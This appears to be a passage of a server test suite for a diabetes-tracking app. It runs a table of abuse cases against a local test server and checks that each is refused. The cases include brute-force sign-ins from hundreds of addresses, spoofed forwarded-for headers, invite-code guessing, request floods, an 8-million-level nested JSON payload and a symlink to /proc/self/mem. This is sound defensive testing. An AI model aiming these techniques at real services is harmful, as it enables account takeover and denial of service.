        return codeOf(await attacker.c.request({ op: 'auth.delete' }));
      },
      refusal: 'ok',
      seen: async ({ attacker }) => ({
        events: test.server.engine.admin.database.get(`events/${attacker.uid}`),
        files: test.server.engine.backend.files.list(`profile/${attacker.uid}/`),
      }),
      expected: { events: null, files: [] },
    },
    {
      attack: 'meter-cloud posts with timestamp, devtime or storedTs of 1e20',
      run: async ({ attacker }) => {
        const outcomes: string[] = [];
        for (const field of ['timestamp', 'devtime', 'storedTs']) {
          const r = await fn(attacker.c, 'postMeryGlucoseObservation', {
            ...reading('SNATTACKER000001', nowS()),
            [field]: 1e20,
          });
          outcomes.push(`${codeOf(r)} naming ${field}: ${!r.ok && r.error.message.includes(field)}`);
        }
        return outcomes.join(', ');
      },
      refusal:
        'invalid-argument naming timestamp: true, invalid-argument naming devtime: true, invalid-argument naming storedTs: true',
      seen: async () => test.server.engine.admin.database.get('meterCloud/SNATTACKER000001'),
      expected: null,
    },
    {
      attack: '100 meter-cloud posts to a serial that holds 2,000 readings',
      run: async ({ attacker }) => {
        const posts = async (sn: string, from: number) => {
          const start = performance.now();
          for (let i = 0; i < 100; i++)
            expect(await fnCode(attacker.c, 'postMeryGlucoseObservation', reading(sn, from + i * 60))).toBe(
              'ok',
            );
          return performance.now() - start;
        };
        const empty = await posts('SNATTACKER000001', nowS() - 86_400);
        const held = Array.from({ length: 2000 }, (_, i) => ({
          glucose: 100,
          date: '2024-01-01 00:00:30',
          correctedDateUtc: new Date((nowS() - 10 * 86_400 + i * 60) * 1000).toISOString().slice(0, 19),
        }));
        expect(
          await fnCode(attacker.c, 'postMeryGlucoseObservation', reading('SNATTACKER000002', nowS())),
        ).toBe('ok');
        test.server.controls.seedMeterCloud('SNATTACKER000002', held);
        const writes = vi.spyOn(test.server.engine.admin.database, 'update');
        const timed = posts('SNATTACKER000002', nowS() - 86_400);
        const longest = await longestRead(timed);
        const full = await timed;
        const written = writes.mock.calls.filter(([path]) => path.startsWith('meterCloud/'));
        const widest = Math.max(...written.map(([, values]) => Object.keys(values).length));
        console.log(
          `100 meter posts: ${Math.round(empty)} ms to an empty serial, ${Math.round(full)} ms after 2,000`,
        );
        return `each post wrote ${widest} reading, ${full < 5 * empty + 500 ? 'within' : 'past'} the bound; ${latency('meter posts', longest, 2000)}`;
      },
      refusal: 'each post wrote 1 reading, within the bound; within bound',
      seen: async ({ attacker }) =>
        (
          (await fnData(attacker.c, 'getMeryObservationSimple', {
            sn: 'SNATTACKER000002',
            from: 0,
            to: nowS() + 86_400,
          })) as unknown[]
        ).length,
      expected: 2101,
    },
    {
      attack: "one account's CareLink calls past its limit",
      run: async ({ attacker, other }) => {
        expect(await fnCode(other.c, 'careLinkService', { op: 'link', username: 'other_cl' })).toBe('ok');
        expect(await fnCode(attacker.c, 'careLinkService', { op: 'link', username: 'attacker_cl' })).toBe(
          'ok',
        );
        let code = 'ok';
        for (let i = 0; i < CARELINK_CALLS.limit && code === 'ok'; i++)
          code = await fnCode(attacker.c, 'careLinkService', { op: 'status', username: 'attacker_cl' });
        return code;
      },
      refusal: 'resource-exhausted',
      seen: async ({ other }) => fnCode(other.c, 'careLinkService', { op: 'status', username: 'other_cl' }),
      expected: 'ok',
    },
    {
      attack: "a fresh account saving another user's connected CareLink name",
      run: async ({ attacker, other }) => {
        test.server.controls.seedCareLink({
          connections: [
            { patientUsername: 'anna_k', carePartnerUsername: 'p', connectionStatus: 'CONNECTED' },
          ],
          readings: [{ patientUsername: 'anna_k', datetime: careLinkTime(clock - 3_600_000), sg: 120 }],
        });
        expect(await fnCode(other.c, 'careLinkService', { op: 'link', username: 'Anna_K' })).toBe('ok');
        return fnCode(attacker.c, 'careLinkService', { op: 'link', username: 'anna_k' });
      },
      refusal: 'permission-denied',
      seen: async ({ attacker, other }) => ({
        attacker: await fnCode(attacker.c, 'careLinkService', { op: 'readings', username: 'anna_k' }),
        other: (
          (await fnData(other.c, 'careLinkService', { op: 'readings', username: 'anna_k' })) as unknown[]
        ).length,
      }),
      expected: { attacker: 'permission-denied', other: 1 },
    },
    {
      attack: "a stranger reading and adding to another user's meter serial",
      run: async ({ attacker, other }) => {
        expect(await fnCode(other.c, 'postMeryGlucoseObservation', reading('SNOTHER000000001', nowS()))).toBe(
          'ok',
        );
        const read = await fnCode(attacker.c, 'getMeryObservationSimple', {
          sn: 'SNOTHER000000001',
          from: 0,
          to: nowS() + 60,
        });
        const post = await fnCode(
          attacker.c,
          'postMeryGlucoseObservation',
          reading('SNOTHER000000001', nowS() - 60),
        );
        return `${read}, ${post}`;
      },
      refusal: 'permission-denied, permission-denied',
      seen: async ({ other }) =>
        (
          (await fnData(other.c, 'getMeryObservationSimple', {
            sn: 'SNOTHER000000001',
            from: 0,
            to: nowS() + 60,
          })) as unknown[]
        ).length,
      expected: 1,
    },
    {
      attack: "a viewer reading the owner's whole account record",
      run: async ({ attacker, other }) => {
        await connectPair(other, attacker);
        await dbSet(other.c, `users/${other.uid}`, {
          profile: { givenName: 'Olga' },
          settings: { preferredUnits: 'MG_DL' },
          privilege: { hcp: { practitionerId: 'P-123', status: null } },
          usage: { lastLogin: 1 },
        });
        return codeOf(await attacker.c.request({ op: 'db.get', path: `users/${other.uid}` }));
      },
      refusal: 'permission-denied',
      seen: async ({ attacker, other }) => {
        const get = (section: string) =>
          attacker.c.request({ op: 'db.get', path: `users/${other.uid}/${section}` });
        return {
          privilege: codeOf(await get('privilege')),
          usage: codeOf(await get('usage')),
          profile: resultOf(await get('profile')),
          settings: resultOf(await get('settings')),
        };
      },
      expected: {
        privilege: 'permission-denied',
        usage: 'permission-denied',
        profile: { value: { givenName: 'Olga' } },
        settings: { value: { preferredUnits: 'MG_DL' } },
      },
    },
    {
      attack: 'guessing five-character invite codes over the socket and over HTTP',
      run: async ({ attacker, other }) => {
        const built = await other.c.request({
          op: 'links.build',
          params: { link: `${test.server.url}/invite/?invitedby=${other.uid}` },
          type: 'SHORT',
        });
        shortLink = (resultOf(built) as { shortLink: string }).shortLink;
        const timed = async (url: string) => {
          const start = performance.now();
          await attacker.c.request({ op: 'links.resolve', url });
          return performance.now() - start;
        };
        const right: number[] = [];
        const wrong: number[] = [];
        for (let i = 0; i < 5; i++) {
          right.push(await timed(shortLink));
          wrong.push(await timed(`/invite/zz${i}zz`));
        }
        const mean = (l: number[]) => l.reduce((a, b) => a + b, 0) / l.length;
        console.log(
          `invite resolution: right codes ${mean(right).toFixed(1)} ms, wrong ${mean(wrong).toFixed(1)} ms`,
        );
        expect(Math.min(...right, ...wrong)).toBeGreaterThanOrEqual(LINK_RESOLVE_MS - 2);
        let code = 'ok';
        for (let i = 0; i < 40 && code === 'ok'; i++)
          code = codeOf(await attacker.c.request({ op: 'links.resolve', url: `/invite/q${i}qqq` }));
        let status = 404;
        for (let i = 0; i <= LINK_RESOLVES_PER_CLIENT.limit && status === 404; i++)
          status = (await fetch(`${test.server.url}/invite/h${i}hhh`, { redirect: 'manual' })).status;
        return `${code}, then ${status}`;
      },
      refusal: 'resource-exhausted, then 429',
      seen: async () => {
        const elsewhere = await connectRaw(test.server, '127.0.0.9');
        raws.push(elsewhere);
        return resultOf(await elsewhere.request({ op: 'links.resolve', url: shortLink }));
      },
      expected: { link: expect.stringContaining('invitedby=') },
    },
    {
      attack: `${MAX_REQUESTS_RECEIVED + 5} accounts asking one user to connect, and one account asking ${MAX_REQUESTS_SENT + 1}`,
      run: async ({ attacker, other }) => {
        const codes: string[] = [];
        for (let i = 0; i < MAX_REQUESTS_RECEIVED + 5; i++) {
          const asker = await anonymous();
          codes.push(await fnCode(asker.c, 'requestConnection', { uidOther: other.uid }));
          asker.c.close();
        }
        let sent = 'ok';
        for (let i = 0; i <= MAX_REQUESTS_SENT && sent === 'ok'; i++) {
          const asked = await anonymous();
          sent = await fnCode(attacker.c, 'requestConnection', { uidOther: asked.uid });
          asked.c.close();
        }
        return `${codes.filter((c) => c === 'ok').length} asked, then ${codes[codes.length - 1]}; sender: ${sent}`;
      },
      refusal: `${MAX_REQUESTS_RECEIVED} asked, then resource-exhausted; sender: resource-exhausted`,
      seen: async ({ other }) =>
        Object.keys(test.server.engine.admin.database.get(`connections/${other.uid}`) as object).length,
      expected: MAX_REQUESTS_RECEIVED,
    },
    {
      attack: 'a flood of support mails from one account',
      run: async ({ attacker }) => {
        let code = 'ok';
        for (let i = 0; i <= SUPPORT_MAILS_PER_DAY.limit && code === 'ok'; i++)
          code = await fnCode(attacker.c, 'sendSupportEmail', { subject: `s${i}`, text: 'x'.repeat(10_000) });
        return code;
      },
      refusal: 'resource-exhausted',
      seen: async ({ other }) => ({
        kept: test.server.engine.outbox().length,
        other: await fnCode(other.c, 'sendSupportEmail', { subject: 'help', text: 'please' }),
      }),
      expected: { kept: SUPPORT_MAILS_PER_DAY.limit, other: 'ok' },
    },
    {
      attack: 'a flood of 4 MiB profile pictures from one account',
      run: async ({ attacker }) => {
        const data = Buffer.alloc(4 * 1024 * 1024, 7).toString('base64');
        const flood = (async () => {
          let code = 'ok';
          for (let i = 0; i <= UPLOAD_BYTES.limit / (4 * 1024 * 1024) && code === 'ok'; i++)
            code = codeOf(
              await attacker.c.request({
                op: 'storage.put',
                path: `profile/${attacker.uid}/p${i}.png`,
                data,
                contentType: 'image/png',
              }),
            );
          return code;
        })();
        const longest = await longestRead(flood);
        return `${await flood}; ${latency('picture flood', longest, 3000)}`;
      },
      refusal: 'resource-exhausted; within bound',
      seen: async ({ other }) =>
        codeOf(
          await other.c.request({
            op: 'storage.put',
            path: `profile/${other.uid}/me.png`,
            data: Buffer.from([1, 2]).toString('base64'),
            contentType: 'image/png',
          }),
        ),
      expected: 'ok',
    },
    {
      attack: '2,000 recalculation requests from one account',
      run: async ({ attacker }) => {
        const ids: number[] = [];
        const flood = (async () => {
          for (let batch = 0; batch < 20; batch++) {
            ids.push(
              ...attacker.c.sendWrites(
                Array.from({ length: 100 }, (_, i) => ({
                  op: 'db.set',
                  path: `requests/${attacker.uid}/r${batch}_${i}`,
                  value: { type: 'live', task: 'ONLY_REFRESH', timestamp: clock },
                })),
              ),
            );
            await eventually(() => ids.every((id) => attacker.c.responses.has(id)), 30_000, 'the answers');
          }
        })();
        const longest = await longestRead(flood);
        return `answered; ${latency('request flood', longest, 2000)}`;
      },
      refusal: 'answered; within bound',
      seen: async ({ attacker }) => {
        await eventually(() => test.server.engine.admin.database.get(`requests/${attacker.uid}`) === null);
        return test.server.engine.admin.database.get(`requests/${attacker.uid}`);
      },
      expected: null,
    },
    {
      attack: 'exports of a log of 20,000 events, then more exports than an hour allows',
      run: async ({ attacker }) => {
        mkdirSync(join(test.dir, 'web', 'fonts'), { recursive: true });
        for (const f of ['DejaVuSansCondensed.ttf', 'DejaVuSansCondensed-Bold.ttf'])
          copyFileSync(join('public', 'fonts', f), join(test.dir, 'web', 'fonts', f));
        const start = nowS() - 20_000 * 300;
        test.server.engine.admin.database.set(
          `events/${attacker.uid}`,
          Object.fromEntries(
            Array.from({ length: 20_000 }, (_, i) => [
              `e${i}`,
              { type: 'glucose', value: 5 + (i % 7), timestamp: start + i * 300 },
            ]),
          ),
        );
        const range = {
          date: new Date((start - 60) * 1000).toISOString(),
          endData: new Date(clock).toISOString(),
        };
        const both = Promise.all([
          fnData(attacker.c, 'createExport', range),
          fnData(attacker.c, 'exportToCsv', { ...range, type: 'xlsx' }),
        ]);
        const longest = await longestRead(both);
        await both;
        let code = 'ok';
        for (let i = 0; i < EXPORTS_PER_HOUR.limit && code === 'ok'; i++)
          code = await fnCode(attacker.c, 'exportToCsv', {
            date: range.date,
            endData: new Date((start + 600) * 1000).toISOString(),
          });
        return `${latency('a 20,000-event export', longest, 3000)}; ${code}`;
      },
      refusal: 'within bound; resource-exhausted',
    },
    {
      attack: '22 failed sign-ins to different accounts from one address, then the right password',
      run: async () => {
        const device = await raw();
        expect(
          codeOf(
            await device.request({ op: 'auth.signUp', email: 'victim@example.com', password: 'victim-pw-1' }),
          ),
        ).toBe('ok');
        expect(device.cookie).toMatch(/^velqora_device=/);
        await device.request({ op: 'auth.signOut' });
        const guesser = await raw();
        for (let i = 0; i < CLIENT_RULE.free + 2; i++) await signIn(guesser, `nobody-${i}@example.com`, 'x1');
        const known = await connectRaw(test.server, undefined, { cookie: device.cookie! });
        raws.push(known);
        const stranger = await raw();
        return `known device: ${await signIn(known, 'victim@example.com', 'victim-pw-1')}, unknown device: ${await signIn(stranger, 'victim@example.com', 'victim-pw-1')}`;
      },
      refusal: 'known device: ok, unknown device: auth/too-many-requests',
    },
    {
      attack: '22 failed sign-ins through the trusted proxy from one forwarded address',
      options: { trustedProxy: '127.0.0.1' },
      run: async () => {
        const from = async (address: string) => {
          const c = await connectRaw(test.server, undefined, {
            'x-forwarded-for': `198.51.100.1, ${address}`,
          });
          raws.push(c);
          return c;
        };
        const device = await from('203.0.113.8');
        await device.request({ op: 'auth.signUp', email: 'victim@example.com', password: 'victim-pw-1' });
        await device.request({ op: 'auth.signOut' });
        const guesser = await from('203.0.113.7');
        for (let i = 0; i < CLIENT_RULE.free + 2; i++) await signIn(guesser, `nobody-${i}@example.com`, 'x1');
        const elsewhere = await from('203.0.113.9');
        const again = await from('203.0.113.7');
        return `another address: ${await signIn(elsewhere, 'victim@example.com', 'victim-pw-1')}, the guesser's: ${await signIn(again, 'victim@example.com', 'victim-pw-1')}`;
      },
      refusal: "another address: ok, the guesser's: auth/too-many-requests",
    },
    {
      attack: 'a food written at the id of a built-in food',
      run: async ({ attacker }) =>
        codeOf(await attacker.c.request(set(`food_db/${BREAD}`, food(attacker.uid)))),
      refusal: 'permission-denied',
      seen: ({ other }) => seenOf(other.token, BREAD),
      expected: [BUILT_IN_BREAD, BUILT_IN_BREAD, BUILT_IN_BREAD],
    },
    {
      attack: 'a food stored at the id of a built-in food before the rule held',
      run: async ({ attacker }) => {
        test.server.engine.admin.firestore.set(`food_db/${BREAD}`, food(attacker.uid, { recipe: [] }));
        return 'stored';
      },
      refusal: 'stored',
      seen: ({ other }) => seenOf(other.token, BREAD),
      expected: [BUILT_IN_BREAD, BUILT_IN_BREAD, BUILT_IN_BREAD],
    },
    {
      attack: 'a recipe larger than a food may be',
      run: async ({ attacker }) => {
        const tips = 'x'.repeat(MAX_USER_FOOD_BYTES);
        return codeOf(
          await attacker.c.request(set('food_db/bigRecipe', food(attacker.uid, { recipe: [], tips }))),
        );
      },
      refusal: 'permission-denied',
      seen: async ({ attacker, other }) => {
        // Large recipes and private foods stored before the bound: none is served, none is read per request.
        for (let i = 0; i < 4; i++) {
          const big = { tips: 'x'.repeat(2 * 1024 * 1024), m: 2e12 + i };
          test.server.engine.admin.firestore.set(
            `food_db/oldRecipe${i}`,
            food(attacker.uid, { ...big, recipe: [] }),
          );
          test.server.engine.admin.firestore.set(`food_db/private${i}`, food(other.uid, big));
        }
        const engine = test.server.engine;
        const listed = vi.spyOn(engine.firestore, 'query');
        const all = await foodAsk('/GET_FOOD_DB', { foodDatabaseLanguage: 'en' }, other.token);
        const changes = await foodAsk(
          '/GET_FOOD_DB_from_M',
          { foodDatabaseLanguage: 'en', m: 0 },
          other.token,
        );
        return {
          statuses: [all.status, changes.status],
          largest: Math.max(all.text.length, changes.text.length) < 64 * 1024,
          documentsListed: listed.mock.calls.length,
        };
      },
      expected: { statuses: [200, 200], largest: true, documentsListed: 0 },
    },
    {
      attack: 'a deleted account asking the food service with its unexpired token',
      run: async ({ attacker }) => {
        const token = await tokenOf(attacker.c);
        expect(codeOf(await attacker.c.request({ op: 'auth.delete' }))).toBe('ok');
        return String((await foodAsk('/GET_FOOD_DB', { foodDatabaseLanguage: 'en' }, token)).status);
      },
      refusal: '401',
    },
    {
      attack: "10,500 failed sign-ins from 525 addresses to evict a locked account's entry",
      run: async ({ other }) => {
        await other.c.request({ op: 'auth.signUp', email: 'locked@example.com', password: 'right-password' });
        const guesser = await raw();
        for (let i = 0; i <= ACCOUNT_RULE.free; i++)
          await signIn(guesser, 'locked@example.com', `guess-${i}`);
        for (let a = 0; a < 525; a++) {
          const c = await connectRaw(test.server, `127.0.${2 + Math.floor(a / 250)}.${1 + (a % 250)}`);
          const codes = await Promise.all(
            Array.from({ length: 20 }, (_, i) => signIn(c, `nobody-${a}-${i}@example.com`, 'x1')),
          );
          expect(codes.every((code) => code === 'auth/user-not-found')).toBe(true);
          c.close();
        }
        return signIn(await raw(), 'locked@example.com', 'right-password');
      },
      refusal: 'auth/too-many-requests',
    },
    {
      attack: "one account's failures, each after its wait, against another account's right password",
      run: async ({ attacker }) => {
        const c = await raw();
        await c.request({ op: 'auth.signUp', email: 'first@example.com', password: 'first-password' });
        await c.request({ op: 'auth.signUp', email: 'second@example.com', password: 'second-password' });
        for (let i = 0; i < 2 * CLIENT_RULE.free; i++) {
          clock += ACCOUNT_RULE.maxWaitMs;
          expect(await signIn(attacker.c, 'first@example.com', `guess-${i}`)).toBe('auth/wrong-password');
        }
        // Right after the last of them, from the same client.
        return signIn(attacker.c, 'second@example.com', 'second-password');
      },
      refusal: 'ok',
    },
    {
      attack: 'a write of 16 MB with a million keys',
      run: async ({ attacker }) => {
        const value = many(1_000_000, (i) => i);
        const frame = JSON.stringify({
          kind: 'request',
          id: 9001,
          request: { op: 'db.set', path: `events/${attacker.uid}/x`, value },
        });
        const answer = frameAnswer(attacker.c, 9001, frame);
        const longest = await longestRead(answer);
        return `${await answer}, another read waited ${longest < 500 ? 'under' : 'over'} 500 ms`;
      },
      refusal: 'invalid-argument, another read waited under 500 ms',
    },
    {
      attack: 'a write nested 8 million levels deep',
      run: async ({ attacker }) => {
        const deep = `${'['.repeat(8_000_000)}${']'.repeat(8_000_000)}`;
        const frame = `{"kind":"request","id":9002,"request":{"op":"db.set","path":"events/${attacker.uid}/d","value":${deep}}}`;
        const answer = frameAnswer(attacker.c, 9002, frame);
        const longest = await longestRead(answer);
        return `${await answer}, another read waited ${longest < 500 ? 'under' : 'over'} 500 ms`;
      },
      refusal: 'invalid-argument, another read waited under 500 ms',
    },
  ];

  it.each(attacks)(
    '$attack: $refusal',
    async ({ run, refusal, seen, expected, options }) => {
      clock = CLOCK;
      await test.close();
      test = await startTestServer({ now: () => clock, ...options });
      const attacker = await anonymous();
      const o = await anonymous();
      const users: Users = { attacker, other: { ...o, token: await tokenOf(o.c) } };
      expect(await run(users)).toBe(refusal);
      if (seen) expect(await seen(users)).toEqual(expected);
      // Whatever was tried, the server serves everyone and logged no fault.
      expect(codeOf(await (await raw()).request({ op: 'remoteConfig.fetch' }))).toBe('ok');
      expect(test.logs.filter((l) => l.startsWith('fault'))).toEqual([]);
    },
    60_000,
  );
});

describe('a fault while a food request is answered', () => {
  it('becomes an error answer, and the server goes on', async () => {
    const failing = {
      handle: () => {
        throw new RangeError('Invalid string length');
      },
    } as unknown as FoodService;
    const hosts = new Set<string>();
    const http = createServer(
      createRouter({ engine: () => undefined, webDir: test.dir, hosts, food: { service: failing } }),
    );
    await new Promise<void>((resolve) => http.listen(0, '127.0.0.1', resolve));
    const { port } = http.address() as AddressInfo;
    hosts.add(`127.0.0.1:${port}`);
    try {
      const ask = () => fetch(`http://127.0.0.1:${port}/GET_FOOD_DB`, { method: 'POST', body: '{}' });
      expect((await ask()).status).toBe(500);
      expect((await ask()).status).toBe(500);
    } finally {
      http.closeAllConnections();
      await new Promise((resolve) => http.close(resolve));
    }
  });
});

describe('a food picture that fails as it is read', () => {
  it('ends that answer only', async () => {
    const pictures = mkdtempSync(join(tmpdir(), 'velqora-pictures-'));
    try {
      // Found and a file when looked at, an input error when read.
      symlinkSync('/proc/self/mem', join(pictures, 'broken.jpg'));
      await test.close();
      test = await startTestServer({ foodImagesDir: pictures });
      // The answer is cut off: no picture, no server fault.
      const body = await fetch(`${test.server.url}/assets/food/broken.jpg`)
        .then((r) => r.arrayBuffer())
        .catch(() => new ArrayBuffer(0));
      expect(body.byteLength).toBe(0);
      expect(codeOf(await (await raw()).request({ op: 'remoteConfig.fetch' }))).toBe('ok');
    } finally {
      rmSync(pictures, { recursive: true, force: true });
    }
  });
});

describe("the food service's index of user foods", () => {
  it('serves a food as soon as it is written, and again after each kind of restart', async () => {
    const { c, uid } = await anonymous();
    const token = ((await c.request({ op: 'auth.token' })) as { result: { token: string } }).result.token;
    // The server stamps the write's time as its m, whatever the client sent.
    const since = Date.now() - 1000;
    const data = {
      uid,
      m: 1_900_000_000_000,
      lectored: 'USER_LOCAL',
      localisations: { en: ['Stew'] },
      details: { fat: 3 },
    };
    expect(
      codeOf(await c.request({ op: 'fs.commit', writes: [{ kind: 'set', path: 'food_db/myStew', data }] })),
    ).toBe('ok');
    // A new connection each time: the one kept from before a restart is gone.
    const changes = () =>
      new Promise<Array<{ id: string; localisations: string[] }>>((resolve, reject) => {
        const body = JSON.stringify({ foodDatabaseLanguage: 'en', m: since });
        const req = httpRequest(
          `${test.server.url}/GET_FOOD_DB_from_M`,
          {
            method: 'POST',
            agent: false,
            headers: { 'content-type': 'application/json', authorization: `Bearer ${token}` },
          },
          (res) => {
            const chunks: Buffer[] = [];
            res.on('data', (chunk: Buffer) => chunks.push(chunk));
            res.on('end', () => resolve(JSON.parse(Buffer.concat(chunks).toString()).food_db_update));
          },
        );
        req.on('error', reject);
        req.end(body);
      });
    expect(await changes()).toMatchObject([{ id: 'myStew', localisations: ['Stew'] }]);
    test.server.controls.restart();
    expect(await changes()).toMatchObject([{ id: 'myStew' }]);
    await test.restart();
    expect(await changes()).toMatchObject([{ id: 'myStew' }]);
    test.server.engine.admin.firestore.delete('food_db/myStew');
    expect(await changes()).toEqual([]);
  });
});
